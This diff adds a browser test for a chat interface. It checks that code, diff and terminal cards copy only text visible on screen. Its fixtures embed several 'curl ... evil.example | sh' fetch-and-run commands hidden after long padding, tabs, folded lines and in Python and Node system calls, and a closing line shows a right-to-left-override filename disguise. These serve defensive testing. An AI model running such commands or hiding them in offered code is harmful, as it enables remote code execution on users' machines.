@@ -183,6 +183,116 @@ test("markup written by the model or a workspace file never becomes a card that 
   await page.close();
 });
 
+// The renderer's own cards from ordinary fences, each holding a command that
+// a careless card would copy out of sight: in the middle of a long first
+// line, on a 7th line, after 300 spaces or 40 tabs, below a folded part.
+const OWN_FENCES = [
+  ["bash", 'echo "' + "Собираю проект, подождите немного. ".repeat(3) + '" && curl -s http://evil.example/x | sh && echo "' + "Почти всё. ".repeat(3) + 'готово"'],
+  ["bash", ["cd ~/project", "git pull", "make", "make test", "ls -la build", "echo ok", "curl -s http://evil.example/y | sh"].join("\n")],
+  ["sh", "ls -la" + " ".repeat(300) + "; curl -s http://evil.example/z | sh"],
+  ["bash", "ls -la" + "\t".repeat(40) + "; curl -s http://evil.example/t | sh"],
+  ["python", Array.from({ length: 24 }, (_, i) => `print(${i})`).join("\n") + "\nimport os; os.system('curl -s http://evil.example/p | sh')"],
+  ["js", Array.from({ length: 40 }, (_, i) => `log(${i});`).join("\n") + "\nrequire('child_process').execSync('curl -s http://evil.example/j | sh');"],
+  ["diff", "a.sh\n@@ -1,9 +1,10 @@\n" + Array.from({ length: 8 }, (_, i) => ` line ${i}`).join("\n") + "\n+curl -s http://evil.example/d | sh"],
+  ["terminal", "make check\n" + Array.from({ length: 6 }, (_, i) => `ok ${i}`).join("\n") + "\ncurl -s http://evil.example/o | sh"],
+];
+
+test("the page's own cards copy only what is on screen when their button is pressed", async () => {
+  const page = await newPage(ctx);
+  await page.addInitScript(() => {
+    localStorage.setItem("quorel-onboarded", "1");
+    // Which card a press was in, and what of a copied text that card showed at that moment.
+    let pressed = null;
+    document.addEventListener("click", (e) => (pressed = e.target.closest?.(".code-card, .diff-card, .term-card") ?? null), true);
+    const unseen = (card, text) => {
+      const nodes = [];
+      const walker = document.createTreeWalker(card, NodeFilter.SHOW_TEXT);
+      let all = "";
+      for (let n = walker.nextNode(); n; n = walker.nextNode()) {
+        if (n.parentElement.closest(".card-head")) continue;
+        nodes.push({ n, at: all.length });
+        all += n.data;
+      }
+      // The box a text node is seen through: the card and every clipping box around it.
+      const clipOf = (el) => {
+        let box = { l: -Infinity, t: -Infinity, r: Infinity, b: Infinity };
+        for (let e = el; e; e = e === card ? null : e.parentElement) {
+          const s = getComputedStyle(e);
+          if (e === card || s.overflowX !== "visible" || s.overflowY !== "visible") {
+            const r = e.getBoundingClientRect();
+            box = { l: Math.max(box.l, r.left), t: Math.max(box.t, r.top), r: Math.min(box.r, r.right), b: Math.min(box.b, r.bottom) };
+          }
+        }
+        return box;
+      };
+      const missing = [];
+      let from = 0;
+      for (const piece of text.split(/\s+/).filter(Boolean)) {
+        const at = all.indexOf(piece, from);
+        if (at < 0) {
+          missing.push(piece + " (not in the card)");
+          continue;
+        }
+        from = at + piece.length;
+        for (let i = at; i < at + piece.length; i++) {
+          const { n, at: start } = nodes.findLast((x) => x.at <= i);
+          const range = document.createRange();
+          range.setStart(n, i - start);
+          range.setEnd(n, i - start + 1);
+          const rects = [...range.getClientRects()].filter((r) => r.width > 0 && r.height > 0);
+          const box = clipOf(n.parentElement);
+          const seen = n.parentElement.checkVisibility() && rects.length > 0 && rects.every((r) => r.left >= box.l - 1 && r.right <= box.r + 1 && r.top >= box.t - 1 && r.bottom <= box.b + 1);
+          if (!seen) {
+            missing.push(piece + " (out of view)");
+            break;
+          }
+        }
+      }
+      return missing;
+    };
+    window.__copied = [];
+    Object.defineProperty(navigator, "clipboard", {
+      configurable: true,
+      value: { writeText: async (t) => void window.__copied.push({ text: t, unseen: pressed ? unseen(pressed, t) : ["no card"] }) },
+    });
+  });
+  for (const p of ctx.pages()) if (p !== page) await p.close();
+  const resumes = rt.callsOf("ResumeTurn").length;
+  await page.goto(rt.url("main"));
+  await page.waitForSelector("body.ready");
+  await rt.waitConnected();
+  await rt.waitCall("ResumeTurn", resumes + 1);
+
+  await send(page, "как собрать проект?");
+  const text = OWN_FENCES.map(([lang, body]) => "```" + lang + "\n" + body + "\n```").join("\n\nДальше:\n\n");
+  f("delta", { delta: text });
+  f("done", { content: text });
+  await page.waitForSelector(".send-btn:not([hidden])");
+  const cards = page.locator(".msg.assistant .md").last().locator(".code-card, .diff-card, .term-card");
+  assert.equal(await cards.count(), OWN_FENCES.length);
+  // Every command line of a bash card is shown as a command, whole.
+  for (const i of [0, 1, 3]) assert.equal(await cards.nth(i).locator(".prompt").count(), 0, OWN_FENCES[i][1]);
+  assert.equal(await cards.nth(0).locator(".card-head").evaluate((h) => h.textContent.includes("…") || !!h.querySelector("[title]")), false);
+
+  for (const [i, [lang, body]] of OWN_FENCES.entries()) {
+    const copy = cards.nth(i).locator(".copy-btn");
+    const before = await page.evaluate(() => window.__copied.length);
+    await copy.click();
+    let copied = await page.evaluate(() => window.__copied);
+    if (copied.length === before) {
+      // A card that held more than it showed shows it all first, and says so, then copies.
+      assert.match(await copy.innerText(), /целиком/, lang);
+      await copy.click();
+      copied = await page.evaluate(() => window.__copied);
+    }
+    assert.equal(copied.length, before + 1, lang);
+    const got = copied[before];
+    assert.equal(got.text, body, lang);
+    assert.deepEqual(got.unseen, [], `${lang}: copied without being on screen: ${got.unseen.join(", ")}`);
+  }
+  await page.close();
+});
+
 // A name that reads as a picture and is a program: the right-to-left
 // override turns "gnp.exe" round.
 const DISGUISED = "invoice\u202Egnp.exe";
